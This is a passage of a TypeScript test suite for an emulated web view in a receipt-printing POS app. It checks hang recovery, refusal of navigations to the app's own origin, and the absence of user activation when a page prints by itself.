            return simulator.siteFrame() !== shownBefore;
          } catch {
            return false;
          }
        }, 10_000);
        const site = simulator.siteFrame();
        await site.locator("#print-receipt").waitFor();
        assert.equal(await site.evaluate(() => "__stillHere" in window), false);
        assert.deepEqual(
          simulator.navigationDecisions.filter(({ address }) => address.startsWith(appOrigin)),
          [],
        );

        await choosePrinter(simulator, "Counter printer");
        const printed = simulator.nextReceipt();
        await site.locator("#print-receipt").click();
        await simulator.terminal.getByRole("button", { name: "Print", exact: true }).click();
        assert.equal((await printed).job.printer.name, "Counter printer");
      });
    }

    it("starts the app afresh when the POS page hangs and the web view changes size meanwhile", async () => {
      const simulator = await openSimulator();
      const hung = simulator.siteFrame();
      await hung.evaluate(
        () =>
          void setTimeout(() => {
            for (;;);
          }, 0),
      );
      const appFrame = simulator.page.frames().find((frame) => frame.name() === appFrameName);
      assert.ok(appFrame !== undefined, "the simulator page shows no app frame");
      await appFrame.evaluate(() => {
        const screen = document.querySelector<HTMLElement>("[data-talqo-web-view]");
        if (screen !== null) screen.style.height = "400px";
      });
      await sleep(300);
      await simulator.page.reload();
      await eventually(() => {
        try {
          return simulator.siteFrame() !== hung;
        } catch {
          return false;
        }
      }, 15_000);
      await simulator.siteFrame().locator("#print-receipt").waitFor();
      await eventually(() => hung.page().isClosed(), 10_000);
    });

    it("keeps the web view when the app's frame changes its address within its document", async () => {
      const simulator = await openSimulator();
      const shown = simulator.siteFrame();
      const appFrame = simulator.page.frames().find((frame) => frame.name() === appFrameName);
      assert.ok(appFrame !== undefined, "the simulator page shows no app frame");
      await appFrame.evaluate(() => history.pushState(null, "", "#elsewhere"));
      await sleep(500);
      assert.equal(simulator.siteFrame(), shown);
      assert.equal(shown.page().isClosed(), false);
    });

    for (const { way, go, referrer, path } of sentAbove) {
      it(`refuses ${way} to the simulator's own address ${referrer}, as the device refuses a main-frame navigation off the site`, async () => {
        const simulator = await openAt(path);
        const before = simulator.routedRequests.length;
        await simulator
          .siteFrame()
          .evaluate(`(${go.toString()})(${JSON.stringify(`${appOrigin}/`)})`);
        await eventually(() =>
          simulator.navigationDecisions.some(
            ({ address, allowed }) => address.startsWith(`${appOrigin}/`) && !allowed,
          ),
        );
        await sleep(500);
        await roundTrip(simulator);
        assert.deepEqual(
          appLoads(simulator, before),
          [],
          "the simulator page or the app loaded again",
        );
        assert.equal(simulator.siteFrame().url(), `${site}${path}`);
        assert.equal(await simulator.siteFrame().evaluate(() => "__stillHere" in window), true);
      });
    }
  },
);

describe("the emulated web view: a page nobody tapped", { timeout: 120_000 }, () => {
  // The page prints from its own script; the cashier taps the app's dialog, never the page.
  const page = `<!doctype html><p id="untapped">Untapped</p><script>
  const seen = [["parse", navigator.userActivation.hasBeenActive]];
  window.__seen = seen;
  addEventListener("load", () => {
    seen.push(["load", navigator.userActivation.hasBeenActive]);
    setTimeout(() => TalqoPrinter.postMessage(JSON.stringify({ id: "U-1", bytes: "G0AK" })), 200);
  });
  addEventListener("talqo-print-result", (event) => {
    seen.push(["result", navigator.userActivation.hasBeenActive, event.detail.ok]);
  });
</script>`;
  let server: Server;
  let origin = "";
  before(async () => {
    server = createServer((_request, response) => {
      response.writeHead(200, { "content-type": "text/html" });
      response.end(page);
    });
    origin = await listenLocally(server);
  });
  after(() => closeServer(server));

  it("has no user activation: not at its start, not from the web view's own runs in it, not from the app's result", async () => {
    const simulator = await openSimulator({ posOrigin: origin, selectPrinter: 1 });
    const result = simulator.nextResult();
    await simulator.terminal.getByRole("button", { name: "Print", exact: true }).click();
    assert.deepEqual(await result, { id: "U-1", ok: true });
    const seen = simulator.siteFrame();
    await seen.waitForFunction(
      () => (window as unknown as { __seen: unknown[] }).__seen.length === 3,
    );
    assert.deepEqual(
      await seen.evaluate(() => (window as unknown as { __seen: unknown[] }).__seen),
      [
        ["parse", false],
        ["load", false],
        ["result", false, true],
      ],
    );
  });
});
